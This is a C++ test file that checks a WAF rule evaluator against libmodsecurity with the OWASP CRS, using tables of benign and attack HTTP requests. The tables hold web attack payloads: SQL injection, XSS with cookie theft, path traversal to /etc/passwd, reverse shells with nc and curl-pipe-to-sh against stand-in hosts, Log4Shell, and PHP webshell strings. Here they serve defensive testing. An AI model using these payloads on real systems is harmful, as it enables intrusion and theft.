// rules_peer_test.cpp: the evaluator against the reference engine (libmodsecurity 3.0.9) on
// the Debian CRS set up as Debian's nginx connector ships it, with the engine On, at
// paranoia levels 1 and 2: the verdict and the set of rules that logged, request by request.
// Skipped when the library or the CRS is missing.
#include <unistd.h>

#include <gtest/gtest.h>

#include <algorithm>
#include <cstdio>
#include <cstring>
#include <map>
#include <random>
#include <set>
#include <string>
#include <vector>

#include "modsec_tx_peer.hpp"
#include "printable.hpp"
#include "rules.hpp"
#include "rules_view.hpp"

namespace
{

// Both engines load these same three paths. The first two are probed with access() before a run;
// crs_rules is a glob that the engines expand, so a problem there shows up only as an engines
// object that is not ready.
constexpr const char* nginx_conf = "/etc/nginx/modsecurity.conf";
constexpr const char* crs_setup = "/etc/modsecurity/crs/crs-setup.conf";
constexpr const char* crs_rules = "/usr/share/modsecurity-crs/rules/*.conf";

using header_list = std::vector<std::pair<std::string, std::string>>;

// One request of the table, filled by position. A null content_type or body leaves out that header
// or the body, and a null version means "1.1". The char pointers are borrowed, so their texts must
// outlive the case, while the headers own their strings. The body is read as a C string and so
// cannot carry a NUL byte. The family only groups the printed tallies.
struct request_case {
    const char* family;
    const char* method;
    const char* uri;
    header_list headers; // after the browser's own unless bare
    const char* content_type;
    const char* body;
    bool bare; // only the headers given (protocol cases)
    const char* version;
};

// A full set of browser headers as the base of a case, so that a request about a payload does not
// also trigger the CRS rules on an absent Host, User-Agent or Accept. Such protocol cases set bare
// and start from nothing.
const header_list browser = {
    {"Host",            "www.example.com"                                                       },
    {"User-Agent",      "Mozilla/5.0 (X11; Linux x86_64; rv:109.0) Gecko/20100101 Firefox/115.0"},
    {"Accept",          "text/html,application/xhtml+xml,application/xml;q=0.9,*/*;q=0.8"       },
    {"Accept-Language", "en-US,en;q=0.5"                                                        },
    {"Accept-Encoding", "gzip, deflate, br"                                                     },
    {"Connection",      "keep-alive"                                                            },
};

// clang-format off
const std::vector<request_case> cases = {
    // benign: pages, searches, forms and APIs as real sites send them
    {"benign", "GET", "/", {}, nullptr, nullptr, false, nullptr},
    {"benign", "GET", "/index.html", {}, nullptr, nullptr, false, nullptr},
    {"benign", "GET", "/images/logo.png", {{"Referer", "https://www.example.com/"}}, nullptr, nullptr, false, nullptr},
    {"benign", "GET", "/search?q=hello+world", {}, nullptr, nullptr, false, nullptr},
    {"benign", "GET", "/search?q=O%27Reilly+books", {}, nullptr, nullptr, false, nullptr},
    {"benign", "GET", "/search?q=don%27t+stop+me+now", {}, nullptr, nullptr, false, nullptr},
    {"benign", "GET", "/search?q=rock+%26+roll&lang=en", {}, nullptr, nullptr, false, nullptr},
    {"benign", "GET", "/search?q=C%2B%2B+vs+C%23", {}, nullptr, nullptr, false, nullptr},
    {"benign", "GET", "/search?q=50%25+off+shoes", {}, nullptr, nullptr, false, nullptr},
    {"benign", "GET", "/search?q=price+%3C+100", {}, nullptr, nullptr, false, nullptr},
    {"benign", "GET", "/api/v1/users?page=2&limit=20&sort=-created_at", {{"Accept", "application/json"}}, nullptr, nullptr, false, nullptr},
    {"benign", "GET", "/blog/2023/10/my-first-post", {}, nullptr, nullptr, false, nullptr},
    {"benign", "GET", "/?utm_source=google&utm_medium=cpc&utm_campaign=spring_sale", {}, nullptr, nullptr, false, nullptr},
    {"benign", "GET", "/login?next=%2Fdashboard%2Fsettings", {}, nullptr, nullptr, false, nullptr},
    {"benign", "GET", "/wiki/Main_Page", {}, nullptr, nullptr, false, nullptr},
    {"benign", "GET", "/products?category=shoes&size=42&color=black&order=asc", {}, nullptr, nullptr, false, nullptr},
    {"benign", "GET", "/account", {{"Cookie", "session=8f14e45fceea167a5a36dedd4bea2543; _ga=GA1.2.1234567.1690000000; theme=dark"}}, nullptr, nullptr, false, nullptr},
    {"benign", "GET", "/cart", {{"Cookie", "__utma=1.2.3.4; __utmz=1.2.3.utmcsr=(direct)|utmccn=(direct)"}}, nullptr, nullptr, false, nullptr},
    {"benign", "GET", "/maps?ll=48.8566,2.3522&z=12", {}, nullptr, nullptr, false, nullptr},
    {"benign", "GET", "/news?title=Caf%C3%A9+cr%C3%A8me+br%C3%BBl%C3%A9e", {}, nullptr, nullptr, false, nullptr},
    {"benign", "GET", "/download/report-2023.pdf", {}, nullptr, nullptr, false, nullptr},
    {"benign", "GET", "/search?q=how+to+select+a+good+laptop", {}, nullptr, nullptr, false, nullptr},
    {"benign", "GET", "/search?q=union+station+to+airport", {}, nullptr, nullptr, false, nullptr},
    {"benign", "GET", "/forum/thread?id=12345&page=3#reply", {}, nullptr, nullptr, false, nullptr},
    {"benign", "HEAD", "/", {}, nullptr, nullptr, false, nullptr},
    {"benign", "OPTIONS", "/api/v1/items", {{"Origin", "https://app.example.com"}, {"Access-Control-Request-Method", "POST"}}, nullptr, nullptr, false, nullptr},
    {"benign", "POST", "/login", {}, "application/x-www-form-urlencoded", "username=alice&password=S3cr3t%21pass&remember=on", false, nullptr},
    {"benign", "POST", "/comment", {}, "application/x-www-form-urlencoded", "name=Bob&email=bob%40example.com&text=It%27s+a+nice+day%2C+isn%27t+it%3F", false, nullptr},
    {"benign", "POST", "/contact", {}, "application/x-www-form-urlencoded", "subject=Order+%2312345&message=Hi%2C%0D%0AMy+order+hasn%27t+arrived+yet.+Thanks%21", false, nullptr},
    {"benign", "POST", "/search", {}, "application/x-www-form-urlencoded", "q=select+your+size&filters%5Bbrand%5D=acme&filters%5Bprice%5D=10-50", false, nullptr},
    {"benign", "POST", "/api/v1/orders", {}, "application/json", R"J({"item":"book","qty":2,"price":12.5,"gift":false,"notes":"Leave at the door, please"})J", false, nullptr},
    {"benign", "POST", "/api/v1/profile", {}, "application/json", R"J({"user":{"name":"O'Brien","tags":["admin","dev"],"address":{"city":"Paris","zip":"75001"}}})J", false, nullptr},
    {"benign", "PUT", "/api/v1/items/42", {}, "application/json", R"J([{"id":1,"op":"replace","path":"/title","value":"New & improved"}])J", false, nullptr},
    {"benign", "POST", "/graphql", {}, "application/json", R"J({"query":"query { user(id: 5) { name email } }","variables":{}})J", false, nullptr},
    {"benign", "POST", "/form", {}, "application/x-www-form-urlencoded; charset=UTF-8", "a=1&b=2&c=", false, nullptr},
    {"benign", "GET", "/static/app.js?v=1.2.3", {{"If-None-Match", "\"abc123\""}}, nullptr, nullptr, false, nullptr},
    // protocol enforcement
    {"920", "GET", "/", {{"User-Agent", "curl/8.0"}, {"Accept", "*/*"}}, nullptr, nullptr, true, nullptr},
    {"920", "GET", "/", {{"Host", "10.0.0.1"}, {"User-Agent", "curl/8.0"}, {"Accept", "*/*"}}, nullptr, nullptr, true, nullptr},
    {"920", "GET", "/", {{"Host", "www.example.com"}, {"Accept", "*/*"}}, nullptr, nullptr, true, nullptr},
    {"920", "GET", "/", {{"Host", "www.example.com"}, {"User-Agent", "curl/8.0"}}, nullptr, nullptr, true, nullptr},
    {"920", "GET", "/", {{"Content-Length", "abc"}}, nullptr, nullptr, false, nullptr},
    {"920", "GET", "/", {{"Content-Length", "5"}}, nullptr, nullptr, false, nullptr},
    {"920", "POST", "/submit", {}, nullptr, nullptr, false, nullptr},
    {"920", "GET", "/?a=%zz", {}, nullptr, nullptr, false, nullptr},
    {"920", "GET", "/?a=b%00c", {}, nullptr, nullptr, false, nullptr},
    {"920", "GET", "/backup.sql", {}, nullptr, nullptr, false, nullptr},
    {"920", "GET", "/web.config", {}, nullptr, nullptr, false, nullptr},
    {"920", "GET", "/", {{"Proxy", "http://evil"}}, nullptr, nullptr, false, nullptr},
    {"920", "GET", "/", {{"Range", "bytes=1-2,3-4,5-6,7-8,9-10,11-12"}}, nullptr, nullptr, false, nullptr},
    {"920", "GET", "/", {{"Range", "bytes=0-"}}, nullptr, nullptr, false, nullptr},
    {"920", "POST", "/upload", {}, "text/foo", "hello", false, nullptr},
    {"920", "FOO", "/", {}, nullptr, nullptr, false, nullptr},
    {"920", "GET", "/", {}, nullptr, nullptr, false, "1.2"},
    {"920", "GET", "/?x=%u0041", {}, nullptr, nullptr, false, nullptr},
    {"920", "GET", "/?x=%C0%AF", {}, nullptr, nullptr, false, nullptr},
    {"920", "GET", "/", {{"Accept-Encoding", "gzip,deflate,gzip,deflate,gzip,deflate,gzip,deflate,gzip,deflate,gzip,deflate,gzip,deflate,gzip,deflate,gzip,deflate,gzip,deflate,gzip,deflate,gzip,deflate"}}, nullptr, nullptr, false, nullptr},
    {"920", "GET", "/", {{"Content-Type", "application/x-www-form-urlencoded; charset=ibm037"}}, nullptr, nullptr, false, nullptr},
    {"920", "GET", "/?a=1&a=2&a=3", {}, nullptr, nullptr, false, nullptr},
    {"920", "GET", "/index.php%3Fid%3D1", {}, nullptr, nullptr, false, nullptr},
    {"920", "GET", "/", {{"X-Forwarded-For", "1.2.3.4\x01"}}, nullptr, nullptr, false, nullptr},
    {"920", "GET", "/", {{"Transfer-Encoding", "chunked"}, {"Content-Length", "10"}}, nullptr, nullptr, false, nullptr},
    {"920", "GET", "http://www.example.com/abs?x=1", {}, nullptr, nullptr, false, nullptr},
    {"920", "GET", "/", {{"Accept", "*/*"}, {"User-Agent", "curl/8.0"}}, nullptr, nullptr, true, "1.0"},
    {"920", "GET", "/", {{"User-Agent", ""}}, nullptr, nullptr, false, nullptr},
    {"920", "GET", "/", {{"Accept", ""}}, nullptr, nullptr, false, nullptr},
    {"920", "GET", "/", {{"Host", ""}}, nullptr, nullptr, false, nullptr},
    {"920", "POST", "/f", {{"Content-Length", "3"}}, "application/x-www-form-urlencoded; charset=utf-7", "a=1", false, nullptr},
    {"920", "POST", "/f", {}, "application/x-www-form-urlencoded", "a=%1&b=%%", false, nullptr},
    {"920", "POST", "/f", {}, "application/x-www-form-urlencoded", "a=%00b", false, nullptr},
    {"920", "GET", "/?a=%ff%fe", {}, nullptr, nullptr, false, nullptr},
    {"920", "GET", "/", {{"Expect", "100-continue"}}, nullptr, nullptr, false, nullptr},
    {"920", "GET", "/", {{"Connection", "keep-alive, close"}}, nullptr, nullptr, false, nullptr},
    {"920", "GET", "/", {{"Cache-Control", "no-cache, no-store"}, {"Pragma", "no-cache"}}, nullptr, nullptr, false, nullptr},
    {"920", "GET", "/a.php.bak", {}, nullptr, nullptr, false, nullptr},
    {"920", "GET", "/%2e%2e/%2e%2e/etc/passwd", {}, nullptr, nullptr, false, nullptr},
    {"920", "PUT", "/file.txt", {}, "text/plain", "hello", false, nullptr},
    {"920", "DELETE", "/api/v1/items/7", {}, nullptr, nullptr, false, nullptr},
    {"920", "PATCH", "/api/v1/items/7", {}, "application/json", R"J({"a":1})J", false, nullptr},
    {"920", "CONNECT", "www.example.com:443", {}, nullptr, nullptr, false, nullptr},
    // protocol attacks
    {"921", "GET", "/", {{"X-Custom", "a\r\nSet-Cookie: x=1"}}, nullptr, nullptr, false, nullptr},
    {"921", "GET", "/?a=b%0d%0aContent-Length:%200%0d%0a%0d%0aHTTP/1.1%20200%20OK", {}, nullptr, nullptr, false, nullptr},
    {"921", "GET", "/?a=%0d%0aSet-Cookie:%20x=1", {}, nullptr, nullptr, false, nullptr},
    {"921", "GET", "/?lang=en%0d%0aLocation:%20http://evil", {}, nullptr, nullptr, false, nullptr},
    {"921", "POST", "/", {}, "application/x-www-form-urlencoded", "a=1%0d%0a%0d%0aGET /admin HTTP/1.1", false, nullptr},
    {"921", "GET", "/?x=a%0aContent-Type:text/html", {}, nullptr, nullptr, false, nullptr},
    // local file inclusion
    {"930", "GET", "/?file=../../../../etc/passwd", {}, nullptr, nullptr, false, nullptr},
    {"930", "GET", "/?f=..%2f..%2f..%2fetc%2fshadow", {}, nullptr, nullptr, false, nullptr},
    {"930", "GET", "/?page=/etc/passwd", {}, nullptr, nullptr, false, nullptr},
    {"930", "GET", "/.htaccess", {}, nullptr, nullptr, false, nullptr},
    {"930", "GET", "/?doc=..%5c..%5cwindows%5cwin.ini", {}, nullptr, nullptr, false, nullptr},
    {"930", "GET", "/download?path=%2e%2e%2f%2e%2e%2fboot.ini", {}, nullptr, nullptr, false, nullptr},
    {"930", "POST", "/view", {}, "application/json", R"J({"template":"../../../etc/hosts"})J", false, nullptr},
    // remote file inclusion
    {"931", "GET", "/?u=http://10.1.2.3/shell.txt", {}, nullptr, nullptr, false, nullptr},
    {"931", "GET", "/?inc=http://evil.example.net/x.php?", {}, nullptr, nullptr, false, nullptr},
    {"931", "GET", "/?file=include(http://evil.example.net/x)", {}, nullptr, nullptr, false, nullptr},
    {"931", "GET", "/?page=ftp://evil.example.net/payload", {}, nullptr, nullptr, false, nullptr},
    // remote command execution
    {"932", "GET", "/?cmd=;cat%20/etc/passwd", {}, nullptr, nullptr, false, nullptr},
    {"932", "GET", "/?c=$(whoami)", {}, nullptr, nullptr, false, nullptr},
    {"932", "GET", "/?q=|wget%20http://evil.example.net/x", {}, nullptr, nullptr, false, nullptr},
    {"932", "GET", "/?x=%3Bls%20-la", {}, nullptr, nullptr, false, nullptr},
    {"932", "GET", "/?a=%60id%60", {}, nullptr, nullptr, false, nullptr},
    {"932", "GET", "/", {{"User-Agent", "() { :; }; /bin/bash -c 'id'"}}, nullptr, nullptr, false, nullptr},
    {"932", "GET", "/?cmd=powershell.exe%20-enc%20SQBFAFgA", {}, nullptr, nullptr, false, nullptr},
    {"932", "GET", "/?run=cmd.exe%20/c%20dir", {}, nullptr, nullptr, false, nullptr},
    {"932", "POST", "/ping", {}, "application/x-www-form-urlencoded", "host=127.0.0.1%26%26nc+-e+/bin/sh+10.0.0.1+4444", false, nullptr},
    {"932", "POST", "/api/run", {}, "application/json", R"J({"cmd":"; curl http://evil.example.net/x | sh"})J", false, nullptr},
    // PHP injection
    {"933", "GET", "/?a=%3C%3Fphp%20system('id');%20%3F%3E", {}, nullptr, nullptr, false, nullptr},
    {"933", "GET", "/?f=php://input", {}, nullptr, nullptr, false, nullptr},
    {"933", "GET", "/?x=phpinfo()", {}, nullptr, nullptr, false, nullptr},
    {"933", "GET", "/?v=$_GET%5B'x'%5D", {}, nullptr, nullptr, false, nullptr},
    {"933", "GET", "/?o=O:8:%22stdClass%22:0:%7B%7D", {}, nullptr, nullptr, false, nullptr},
    {"933", "GET", "/?x=base64_decode(%22aWQ%3D%22)", {}, nullptr, nullptr, false, nullptr},
    {"933", "GET", "/?cfg=allow_url_include=1", {}, nullptr, nullptr, false, nullptr},
    {"933", "GET", "/shell.php?cmd=eval(%24_POST%5Bx%5D)", {}, nullptr, nullptr, false, nullptr},
    // Node.js injection
    {"934", "GET", "/?x=require('child_process').exec('id')", {}, nullptr, nullptr, false, nullptr},
    {"934", "POST", "/api", {}, "application/json", R"J({"code":"process.mainModule.require('fs').readFileSync('/etc/passwd')"})J", false, nullptr},
    {"934", "GET", "/?a=_%24%24ND_FUNC%24%24_function()%7B%7D", {}, nullptr, nullptr, false, nullptr},
    // cross-site scripting
    {"941", "GET", "/?q=%3Cscript%3Ealert(1)%3C/script%3E", {}, nullptr, nullptr, false, nullptr},
    {"941", "GET", "/?q=%3Cimg%20src=x%20onerror=alert(1)%3E", {}, nullptr, nullptr, false, nullptr},
    {"941", "GET", "/?u=javascript:alert(document.cookie)", {}, nullptr, nullptr, false, nullptr},
    {"941", "GET", "/?q=%3Csvg/onload=alert(1)%3E", {}, nullptr, nullptr, false, nullptr},
    {"941", "GET", "/?q=%3Ciframe%20src=%22http://evil%22%3E", {}, nullptr, nullptr, false, nullptr},
    {"941", "GET", "/", {{"Cookie", "pref=%3Cscript%3Ealert(1)%3C/script%3E"}}, nullptr, nullptr, false, nullptr},
    {"941", "GET", "/", {{"Referer", "http://x/?q=<script>alert(1)</script>"}}, nullptr, nullptr, false, nullptr},
    {"941", "POST", "/comment", {}, "application/x-www-form-urlencoded", "text=%3Cbody+onload%3Dalert%28%27x%27%29%3E", false, nullptr},
    {"941", "GET", "/?x=%3Ca%20href=%22vbscript:msgbox(1)%22%3E", {}, nullptr, nullptr, false, nullptr},
    {"941", "GET", "/?x=%3Cdiv%20style=%22background:url(javascript:alert(1))%22%3E", {}, nullptr, nullptr, false, nullptr},
    {"941", "POST", "/api/note", {}, "application/json", R"J({"title":"<script>fetch('//evil/'+document.cookie)</script>"})J", false, nullptr},
    {"941", "GET", "/?q=%u003cscript%u003e", {}, nullptr, nullptr, false, nullptr},
    // SQL injection
    {"942", "GET", "/?id=1%27%20OR%20%271%27=%271", {}, nullptr, nullptr, false, nullptr},
    {"942", "GET", "/?id=1%20UNION%20SELECT%20username,%20password%20FROM%20users--", {}, nullptr, nullptr, false, nullptr},
    {"942", "GET", "/?id=1;%20DROP%20TABLE%20users", {}, nullptr, nullptr, false, nullptr},
    {"942", "GET", "/?id=1%20AND%20sleep(5)", {}, nullptr, nullptr, false, nullptr},
    {"942", "GET", "/?id=benchmark(10000000,md5(1))", {}, nullptr, nullptr, false, nullptr},
    {"942", "GET", "/?user=admin%27--", {}, nullptr, nullptr, false, nullptr},
    {"942", "GET", "/?q=%27%20or%201=1%20--%20", {}, nullptr, nullptr, false, nullptr},
    {"942", "GET", "/?t=SELECT%20*%20FROM%20information_schema.tables", {}, nullptr, nullptr, false, nullptr},
    {"942", "GET", "/?id=1%20AND%201=1", {}, nullptr, nullptr, false, nullptr},
    {"942", "GET", "/?id=1/**/union/**/select/**/1,2,3", {}, nullptr, nullptr, false, nullptr},
    {"942", "GET", "/?n=1%27%20having%201=1--", {}, nullptr, nullptr, false, nullptr},
    {"942", "GET", "/?q=@@version", {}, nullptr, nullptr, false, nullptr},
    {"942", "POST", "/login", {}, "application/x-www-form-urlencoded", "username=admin%27+OR+1%3D1--+&password=x", false, nullptr},
    {"942", "POST", "/api/search", {}, "application/json", R"J({"filter":"name' UNION SELECT password FROM users --"})J", false, nullptr},
    {"942", "GET", "/", {{"Cookie", "id=1' or '1'='1"}}, nullptr, nullptr, false, nullptr},
    {"942", "GET", "/?x=waitfor%20delay%20%270:0:5%27", {}, nullptr, nullptr, false, nullptr},
    {"942", "GET", "/?x=1%20or%20pg_sleep(5)", {}, nullptr, nullptr, false, nullptr},
    {"942", "GET", "/?a=concat(0x3a,version())", {}, nullptr, nullptr, false, nullptr},
    // session fixation
    {"943", "GET", "/?x=%3Cmeta%20http-equiv=%22Set-Cookie%22%20content=%22sid=1%22%3E", {}, nullptr, nullptr, false, nullptr},
    {"943", "GET", "/?PHPSESSID=abcdef123456", {{"Referer", "http://attacker.example.net/"}}, nullptr, nullptr, false, nullptr},
    {"943", "GET", "/?jsessionid=abcdef123456", {}, nullptr, nullptr, false, nullptr},
    {"943", "GET", "/?x=document.cookie=%22sessionid=1%22", {}, nullptr, nullptr, false, nullptr},
    // Java
    {"944", "GET", "/?x=java.lang.Runtime.getRuntime().exec(%22id%22)", {}, nullptr, nullptr, false, nullptr},
    {"944", "GET", "/?x=$%7Bjndi:ldap://evil.example.net/a%7D", {}, nullptr, nullptr, false, nullptr},
    {"944", "GET", "/", {{"User-Agent", "${jndi:ldap://evil.example.net/a}"}}, nullptr, nullptr, false, nullptr},
    {"944", "GET", "/?class.module.classLoader.resources.context.parent.pipeline.first.pattern=x", {}, nullptr, nullptr, false, nullptr},
    {"944", "POST", "/api", {}, "application/x-www-form-urlencoded", "data=rO0ABXNyABFqYXZhLnV0aWwuSGFzaE1hcA", false, nullptr},
    {"944", "GET", "/?x=java.io.ObjectInputStream", {}, nullptr, nullptr, false, nullptr},
    // scanner detection
    {"913", "GET", "/", {{"User-Agent", "sqlmap/1.5.2#stable (http://sqlmap.org)"}}, nullptr, nullptr, false, nullptr},
    {"913", "GET", "/", {{"User-Agent", "Mozilla/5.00 (Nikto/2.1.6)"}}, nullptr, nullptr, false, nullptr},
    {"913", "GET", "/", {{"Acunetix-Product", "WVS/5.0"}}, nullptr, nullptr, false, nullptr},
    {"913", "GET", "/nessustest", {}, nullptr, nullptr, false, nullptr},
    {"913", "GET", "/", {{"User-Agent", "python-requests/2.28.1"}}, nullptr, nullptr, false, nullptr},
    {"913", "GET", "/", {{"User-Agent", "Googlebot/2.1 (+http://www.google.com/bot.html)"}}, nullptr, nullptr, false, nullptr},
    // JSON bodies
    {"json", "POST", "/api", {}, "application/json", R"J({"a":)J", false, nullptr},
    {"json", "POST", "/api", {}, "application/json", R"J({"deep":[[[[{"x":"1 union select 1"}]]]]})J", false, nullptr},
    {"json", "POST", "/api", {}, "application/json", R"J({"k\u0041":"\u003cscript\u003ealert(1)\u003c/script\u003e"})J", false, nullptr},
    {"json", "POST", "/api", {}, "application/json", R"J(["../../etc/passwd", {"":"x"}, null, true, 1e5])J", false, nullptr},
    {"json", "POST", "/api", {}, "application/json", R"J({"a":"b"} trailing)J", false, nullptr},
    {"json", "POST", "/api", {}, "application/json; charset=utf-8", R"J({"search":"it's 5 o'clock"})J", false, nullptr},
    {"json", "POST", "/api", {}, "application/json", R"J({"a":"\u0027 or 1=1--"})J", false, nullptr},
    {"json", "POST", "/api", {}, "application/json", R"J({"x":[1,2,3,[4,[5,[6,{"y":"<script>"}]]]]})J", false, nullptr},
    {"json", "POST", "/api", {}, "application/json", R"J({"a":tru})J", false, nullptr},
    {"json", "POST", "/api", {}, "text/json", R"J({"a":"../../etc/passwd"})J", false, nullptr},
    // multipart: not processed yet (the case shows what the difference is)
    {"multipart", "POST", "/upload", {}, "multipart/form-data; boundary=XyZ", "--XyZ\r\nContent-Disposition: form-data; name=\"f\"; filename=\"a.php\"\r\nContent-Type: application/x-php\r\n\r\n<?php system($_GET['c']); ?>\r\n--XyZ--\r\n", false, nullptr},
};
// clang-format on

// Payloads placed in every spot the CRS reads: a query argument, an argument name, a form
// field, a JSON member and a cookie.
struct payload {
    // The text is raw; whoever places it in a request encodes it for that spot, with percent() for
    // URIs and forms and json_string() for JSON.
    const char* family;
    const char* text;
};

// clang-format off
const payload payloads[] = {
    {"benign", "It's a lovely day, isn't it?"},
    {"benign", "O'Reilly & Sons (est. 1920)"},
    {"benign", "price < 100 and > 20"},
    {"benign", "50% off: today only!"},
    {"benign", "user@example.com"},
    {"benign", "C:\\Users\\Public"},
    {"benign", "https://www.example.com/page?ref=home"},
    {"benign", "select the best option from the list"},
    {"benign", "drop me a line at 555-1234"},
    {"benign", "2023-10-05T12:30:00Z"},
    {"benign", "Hello, World! #greetings"},
    {"benign", "rock'n'roll"},
    {"benign", "1 + 1 = 2"},
    {"benign", "{\"nested\": \"json text\"}"},
    {"benign", "caf\xc3\xa9 cr\xc3\xa8me"},
    {"benign", "The union of two sets"},
    {"benign", "semi;colon;separated"},
    {"benign", "a long comment with several words in it, and some punctuation: yes; no."},
    {"930", "../../../etc/passwd"},
    {"930", "....//....//etc/shadow"},
    {"930", "/proc/self/environ"},
    {"930", "..\\..\\windows\\system32\\drivers\\etc\\hosts"},
    {"931", "http://203.0.113.5/evil.txt?"},
    {"931", "ftps://evil.example.net/x"},
    {"932", "; cat /etc/passwd"},
    {"932", "| nc -e /bin/sh 203.0.113.5 4444"},
    {"932", "$(curl http://evil.example.net/x.sh)"},
    {"932", "`uname -a`"},
    {"932", "&& ping -c 10 127.0.0.1"},
    {"932", "powershell -nop -c iex(new-object net.webclient)"},
    {"932", "() { :;}; /bin/bash -c id"},
    {"933", "<?php echo shell_exec($_GET['c']); ?>"},
    {"933", "php://filter/convert.base64-encode/resource=index.php"},
    {"933", "system('ls');"},
    {"933", "$_SERVER['HTTP_HOST']"},
    {"933", "a:1:{s:4:\"test\";s:4:\"evil\";}"},
    {"934", "require('child_process').spawn('sh')"},
    {"934", "_$$ND_FUNC$$_function(){return 1}()"},
    {"941", "<script>alert(1)</script>"},
    {"941", "<img src=x onerror=alert(1)>"},
    {"941", "javascript:alert(1)"},
    {"941", "<svg onload=alert(1)>"},
    {"941", "\"><script>document.location='http://evil'</script>"},
    {"941", "<a href=\"data:text/html;base64,PHNjcmlwdD4=\">x</a>"},
    {"941", "<object data=\"x\"></object>"},
    {"942", "' OR '1'='1"},
    {"942", "1 UNION ALL SELECT NULL,NULL--"},
    {"942", "admin' --"},
    {"942", "1; DROP TABLE users"},
    {"942", "1' AND SLEEP(5)#"},
    {"942", "' having 1=1 --"},
    {"942", "1 or 1=1"},
    {"942", "char(65)+char(66)"},
    {"942", "' ; exec xp_cmdshell 'dir' --"},
    {"943", "<meta http-equiv=\"Set-Cookie\" content=\"a=b\">"},
    {"944", "java.lang.Runtime.getRuntime().exec('id')"},
    {"944", "${jndi:ldap://evil.example.net/a}"},
    {"944", "org.apache.commons.collections.functors.InvokerTransformer"},
    {"944", "rO0ABXNyABdqYXZhLnV0aWwuUHJpb3JpdHlRdWV1ZQ"},
};
// clang-format on

std::string percent(std::string_view s)
{
    // Keeps ASCII letters, digits, '-', '_' and '.', and writes any other byte as %XX, so that
    // '&', '=' or '#' in a payload cannot end the argument it is placed in. "1 or 1=1" becomes
    // "1%20or%201%3D1": a space turns into %20 and not into '+'.
    std::string out;
    // The bytes must be unsigned. Where char is signed, 0xC3 would reach snprintf as a negative
    // int, print as FFFFFFC3 and be cut to "%FF" by the four-byte buffer instead of giving "%C3".
    for (unsigned char c : s) {
        if ((c >= 'a' && c <= 'z') || (c >= 'A' && c <= 'Z') || (c >= '0' && c <= '9') ||
            c == '-' || c == '_' || c == '.') {
            out.push_back(static_cast<char>(c));
        } else {
            // Exactly enough for '%', two digits and the terminating NUL.
            char hex[4];
            std::snprintf(hex, sizeof hex, "%%%02X", c);
            out.append(hex);
        }
    }
    return out;
}

std::string json_string(std::string_view s)
{
    // Escapes just the quote and the backslash, the two characters that would end or alter the
    // literal: C:\Users becomes "C:\\Users". Other bytes pass unchanged, so a lone 0xC3 from the
    // random mixes reaches the JSON parsers as it stands. A line end would too, which is no issue
    // as the payloads and pieces hold none.
    std::string out("\"");
    for (unsigned char c : s) {
        if (c == '"' || c == '\\') {
            out.push_back('\\');
            out.push_back(static_cast<char>(c));
        } else {
            out.push_back(static_cast<char>(c));
        }
    }
    out.push_back('"');
    return out;
}

// Owns the texts that generated cases point to.
struct generated {
    // The cases point into these strings. A short string keeps its characters inside the string
    // object itself, so if the vector moved its elements to a larger buffer, the pointers handed
    // out before would dangle.
    std::vector<std::string> texts;
    std::vector<request_case> cases;
    // Takes over the text and returns a pointer that holds as long as texts does not reallocate.
    // Whoever fills the struct must therefore reserve enough room before the first call.
    const char* keep(std::string s)
    {
        texts.push_back(std::move(s));
        return texts.back().c_str();
    }
};

// Builds the cases on the first call and keeps them until the program ends, because the copies
// that table() hands out still point to the texts stored here.
generated& generated_cases()
{
    static generated g = [] {
        generated out;
        // Each payload keeps four texts (query, argument name, form, JSON), so room for eight is
        // never used up and the pointers stay valid.
        out.texts.reserve(8 * std::size(payloads));
        for (const payload& p : payloads) {
            std::string enc = percent(p.text);
            std::string query("/app/search?q=");
            query.append(enc);
            query.append("&page=1");
            out.cases.push_back(
                {p.family, "GET", out.keep(query), {}, nullptr, nullptr, false, nullptr});
            // The payload becomes the name of an argument with the value 1, which is what rules on
            // ARGS_NAMES look at.
            std::string name("/app/list?");
            name.append(enc);
            name.append("=1");
            out.cases.push_back(
                {p.family, "GET", out.keep(name), {}, nullptr, nullptr, false, nullptr});
            std::string form("comment=");
            form.append(enc);
            form.append("&submit=Send");
            out.cases.push_back({p.family,
                                 "POST",
                                 "/app/comment",
                                 {},
                                 "application/x-www-form-urlencoded",
                                 out.keep(form),
                                 false,
                                 nullptr});
            // The payload sits one object deep, as item.note, so the engines have to walk a nested
            // member to find it.
            std::string json("{\"item\":{\"note\":");
            json.append(json_string(p.text));
            json.append(",\"qty\":1}}");
            out.cases.push_back({p.family,
                                 "POST",
                                 "/api/v2/items",
                                 {},
                                 "application/json",
                                 out.keep(json),
                                 false,
                                 nullptr});
            std::string_view text(p.text);
            // A ';' ends a cookie pair, so a payload with one would be split and no longer be
            // tested whole; it gets no cookie case. "1; DROP TABLE users" thus yields four cases
            // and "1 or 1=1" five.
            if (text.find(';') == std::string_view::npos) {
                // The cookie carries the payload without encoding. It needs no keep(), since the
                // header list owns its strings.
                std::string cookie("sid=abc123; pref=");
                cookie.append(text);
                out.cases.push_back({p.family,
                                     "GET",
                                     "/app/home",
                                     {{"Cookie", cookie}},
                                     nullptr,
                                     nullptr,
                                     false,
                                     nullptr});
            }
        }
        // Returning the struct elides or moves it, and a moved vector hands over its buffer, so
        // the pointers in cases stay good. A copy would still point into the texts of the object
        // it was copied from.
        return out;
    }();
    return g;
}

// The reference engine and our evaluator, loaded with the same configuration for one paranoia
// level. Construction does not throw on a load error: ready stays false, why usually tells the
// reason, and the caller skips its test. One object serves a whole run, request after request.
struct engines {
    peer::modsec_tx ref;
    seclang_ruleset rs;
    // Both start zeroed, because the destructor releases them even when the constructor returned
    // before filling them.
    rules_program program{};
    rules_tx tx{};
    std::set<int64_t> detect_ids; // rules with @detectSQLi or @detectXSS
    std::set<int64_t> pm_ids;     // rules with @pm or @pmFromFile
    bool ready = false;
    std::string why;

    // Loads the reference first, from one text, then our loader piece by piece, compiles the
    // result and sets up the transaction. Each stage needs the one before it, so the first failure
    // ends the construction.
    explicit engines(int paranoia)
    {
        std::string pl;
        // Level 1 is the CRS default and needs no directive. For level 2 the line ends in
        // setvar:tx.paranoia_level=2.
        if (paranoia > 1) {
            pl = "SecAction \"id:900000,phase:1,nolog,pass,t:none,setvar:tx.paranoia_level=";
            pl.append(std::to_string(paranoia));
            pl.append("\"\n");
        }
        // The order matters. SecRuleEngine On follows the connector's file so that it overrides
        // the engine mode given there, and the paranoia action stands before the rules, since
        // rules of one phase run in the order they are loaded and the CRS reads the level early.
        std::string text("Include ");
        text.append(nginx_conf);
        text.append("\nSecRuleEngine On\nInclude ");
        text.append(crs_setup);
        text.append("\n");
        text.append(pl);
        text.append("Include ");
        text.append(crs_rules);
        text.append("\n");
        if (!ref.load(text, &why))
            return;
        // The same pieces in the same order as the text given to the reference. A change to one
